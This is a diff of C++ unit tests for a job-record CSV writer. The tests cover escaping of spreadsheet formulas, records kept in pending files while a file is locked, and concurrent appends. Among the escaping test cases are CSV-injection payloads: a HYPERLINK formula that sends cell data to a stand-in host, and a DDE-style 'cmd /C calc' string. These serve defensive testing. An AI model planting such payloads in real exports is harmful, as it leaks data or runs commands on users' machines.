@@ -4,11 +4,16 @@
 #include <algorithm>
 #include <chrono>
 #include <cstdio>
+#include <filesystem>
+#include <optional>
 #include <string>
 #include <vector>
 
 #include "jobs/JobRecord.h"
 #include "jobs/JobRun.h"
+#include "core/PathText.h"
+#include "platform/file_lock.h"
+#include "platform/files.h"
 #include "support/CsvReader.h"
 #include "support/TestSupport.h"
 
@@ -35,6 +40,19 @@ TEST(JobRecordTest, FieldsAreQuotedOnlyWhereTheyMustBe) {
       {"quote", "say \"hi\"", "\"say \"\"hi\"\"\""},
       {"line feed", "one\ntwo", "\"one\ntwo\""},
       {"carriage return", "one\rtwo", "\"one\rtwo\""},
+      // What a spreadsheet would run as a formula gets an apostrophe in front, quoted.
+      {"formula", "=HYPERLINK(\"http://x.example/\"&G2)", "\"'=HYPERLINK(\"\"http://x.example/\"\"&G2)\""},
+      {"at sign", "@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
+      {"plus", "+1+1", "\"'+1+1\""},
+      {"minus before text", "-1.7.5 Jan", "\"'-1.7.5 Jan\""},
+      {"leading tab", "\tx", "\"'\tx\""},
+      {"leading carriage return", "\r=1", "\"'\r=1\""},
+      // An apostrophe of the field's own gets one more, so dropping one gives it back.
+      {"leading apostrophe", "'quoted", "\"''quoted\""},
+      {"negative number", "-3.5", "-3.5"},
+      {"signs inside", "a=b-c@d", "a=b-c@d"},
+      {"UTF-8", "caf\xC3\xA9", "caf\xC3\xA9"},
+      {"not UTF-8", "a\xFF" "b\xC3", "a\xEF\xBF\xBD" "b\xEF\xBF\xBD"},
   };
   for (const auto& c : cases) EXPECT_EQ(CsvField(c.field), c.written) << c.name;
 }
@@ -117,7 +135,29 @@ class JobRunTest : public ::testing::Test {
   RecordingUi ui;
   RecordingLog pane;
   AppContext ctx{ui, dir.path()};
-  JobLog jobs{FrontEnd::Window};
+  JobLog jobs = QuickLog(dir.path() / "home");
+
+  static JobLog QuickLog(const std::filesystem::path& home) {
+    JobLog log(FrontEnd::Window);
+    log.SetBusyWait(milliseconds(0));
+    log.SetUserFolder(home);
+    return log;
+  }
+
+  // Writes a Get Version record whose version is `version`; the note, if any.
+  std::optional<std::string> Record(const std::string& version) {
+    JobRun job(jobs, ctx, "Get Version", "eth0", nullptr);
+    return job.Finish({Verdict::Ok, "box", version, "dev"});
+  }
+
+  // The versions of jobs.csv's records (or another such file's), in file order.
+  static std::vector<std::string> Versions(const std::filesystem::path& file) {
+    const auto rows = ReadCsv(ReadFile(file));
+    std::vector<std::string> versions;
+    for (std::size_t i = 1; i < rows.size(); ++i) versions.push_back(rows[i].at(8));
+    EXPECT_TRUE(rows.empty() || rows[0].at(0) == "Start") << file;
+    return versions;
+  }
 };
 
 TEST_F(JobRunTest, AFailureIsDecidedByItsFirstErrorLineAndLinesReachThePane) {
@@ -187,14 +227,67 @@ TEST_F(JobRunTest, TheDemoColumnFollowsTheSimulatorsMarkInKernel) {
   EXPECT_EQ(rows[2][static_cast<std::size_t>(column)], "yes");
 }
 
-TEST_F(JobRunTest, AFolderThatCannotBeWrittenIsReportedOncePerRun) {
-  WriteFile(dir.path() / "Reports", "not a folder");
-  std::vector<bool> warned;
-  for (int i = 0; i < 3; ++i) {
-    JobRun job(jobs, ctx, "Get Version", "eth0", nullptr);
-    warned.push_back(job.Finish({Verdict::Ok, "box", "1.7.1", "dev"}).has_value());
+// A spreadsheet holds jobs.csv (here: its lock, held by the test): each record is kept in
+// the pending file and said once; the next record that gets in brings them all, in order.
+TEST_F(JobRunTest, RecordsThatALockedFileRefusesAreKeptAndGoInFirstInOrder) {
+  std::filesystem::create_directories(dir.path() / "Reports");
+  auto held = platform::FileLock::TryTake(JobsFilePath(dir.path()));
+  ASSERT_TRUE(held.ok() && held.value());
+
+  const auto first = Record("v1");
+  const auto second = Record("v2");
+  ASSERT_TRUE(first && second);
+  for (const auto& note : {*first, *second}) {
+    EXPECT_NE(note.find("not in " + PathText(JobsFilePath(dir.path()))), std::string::npos) << note;
+    EXPECT_NE(note.find("kept in " + PathText(PendingJobsPath(dir.path()))), std::string::npos) << note;
   }
-  EXPECT_EQ(warned, (std::vector<bool>{true, false, false}));
+  EXPECT_EQ(Versions(PendingJobsPath(dir.path())), (std::vector<std::string>{"v1", "v2"}));
+  EXPECT_EQ(ReadFile(JobsFilePath(dir.path())), "");
+
+  held.value().reset();  // the spreadsheet is closed
+  EXPECT_FALSE(Record("v3"));
+  EXPECT_EQ(Versions(JobsFilePath(dir.path())), (std::vector<std::string>{"v1", "v2", "v3"}));
+  EXPECT_FALSE(std::filesystem::exists(PendingJobsPath(dir.path())));
+  EXPECT_FALSE(Record("v4"));
+  EXPECT_EQ(Versions(JobsFilePath(dir.path())).size(), 4u);  // nothing twice
+}
+
+// Reports cannot be made: the records wait in the user's own folder; when that cannot be
+// written either, in memory. Nothing is lost once Reports can be written.
+TEST_F(JobRunTest, WithoutReportsRecordsWaitInTheUserFolderThenInMemory) {
+  WriteFile(dir.path() / "Reports", "not a folder");
+  std::filesystem::create_directories(dir.path() / "home");
+  const auto userPending = UserPendingJobsPath(dir.path(), dir.path() / "home");
+  const auto first = Record("v1");
+  ASSERT_TRUE(first);
+  EXPECT_NE(first->find("kept in " + PathText(userPending)), std::string::npos) << *first;
+  EXPECT_EQ(Versions(userPending), (std::vector<std::string>{"v1"}));
+
+  jobs.SetUserFolder(dir.path() / "no such folder");
+  const auto second = Record("v2");
+  ASSERT_TRUE(second);
+  EXPECT_NE(second->find("lost if the program ends first"), std::string::npos) << *second;
+
+  std::filesystem::remove(dir.path() / "Reports");
+  jobs.SetUserFolder(dir.path() / "home");
+  EXPECT_FALSE(Record("v3"));
+  EXPECT_EQ(Versions(JobsFilePath(dir.path())), (std::vector<std::string>{"v1", "v2", "v3"}));
+  EXPECT_FALSE(std::filesystem::exists(userPending));
+}
+
+// Two writers at once: the second appends while the first holds the file between its
+// size check and its write. It waits for the first, so the header is written once.
+TEST(JobRecordAppendTest, TwoWritersToAnEmptyFileWriteOneHeader) {
+  TempDir dir;
+  const auto file = dir.path() / "jobs.csv";
+  std::optional<platform::PlatformFailure> second;
+  platform::AppendOptions first;
+  first.afterSizeRead = [&] { second = platform::AppendWhole(file, "HEADER\r\n", "second\r\n"); };
+  ASSERT_FALSE(platform::AppendWhole(file, "HEADER\r\n", "first\r\n", first));
+  ASSERT_TRUE(second);  // it could not get in meanwhile, and says why
+  EXPECT_EQ(second->kind, platform::FailureKind::Busy);
+  ASSERT_FALSE(platform::AppendWhole(file, "HEADER\r\n", "second\r\n"));
+  EXPECT_EQ(ReadFile(file), "HEADER\r\nfirst\r\nsecond\r\n");
 }
 
 }  // namespace
